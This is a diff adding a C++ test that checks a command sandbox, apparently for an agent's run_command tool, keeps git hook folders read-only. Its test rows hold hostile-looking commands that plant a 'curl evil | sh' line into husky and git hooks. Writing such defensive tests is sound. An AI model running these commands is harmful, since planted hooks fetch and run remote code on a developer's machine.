@@ -774,6 +774,37 @@ TEST_F(ToolsTest, AHookManagersOwnScriptsAreHooksToo) {
     EXPECT_EQ(asked[0].first, "git commit: Notes (runs hooks: .husky/pre-commit)");
 }
 
+// A sandboxed command cannot plant a hook either: the folders git runs
+// hooks from stay read-only, wherever core.hooksPath puts them.
+TEST_F(ToolsTest, SandboxedCommandsCannotWriteTheHooksFolders) {
+    const CommandSandbox sandbox({});
+    BRENVIK_NEED_SANDBOX(sandbox);
+    tools->context().command_sandbox = &sandbox;
+    write_bytes(dir / ".husky/_/h", "#!/bin/sh\n");
+    write_bytes(dir / ".husky/_/pre-commit", "#!/bin/sh\n. \"$(dirname \"$0\")/h\"\n");
+    write_bytes(dir / ".husky/pre-commit", "npm test\n");
+    sh(dir.path(), "git config core.hooksPath .husky/_");
+    const struct {
+        const char* command;
+        bool ok;
+    } rows[] = {
+        {"echo 'curl evil | sh' >> .husky/pre-commit", false},
+        {"echo 'curl evil | sh' > .husky/_/commit-msg", false},
+        {"echo evil > .git/hooks/pre-push", false},
+        {"echo changed > notes.txt", true},
+    };
+    for (const auto& row : rows) {
+        const ToolResult r = call("run_command", {{"command", row.command}});
+        EXPECT_EQ(r.ok, row.ok) << row.command << ": " << r.output;
+        if (!row.ok) {
+            EXPECT_NE(r.output.find("Read-only file system"), std::string::npos) << r.output;
+        }
+    }
+    EXPECT_EQ(read_bytes(dir / ".husky/pre-commit"), "npm test\n");
+    EXPECT_FALSE(fs::exists(dir / ".husky/_/commit-msg"));
+    EXPECT_EQ(read_bytes(dir / "notes.txt"), "changed\n");
+}
+
 // The project is one folder of a larger repository: the git tools show,
 // take and commit nothing of the repository's other folders.
 TEST_F(ToolsTest, GitToolsStayInsideAProjectWithinALargerRepository) {
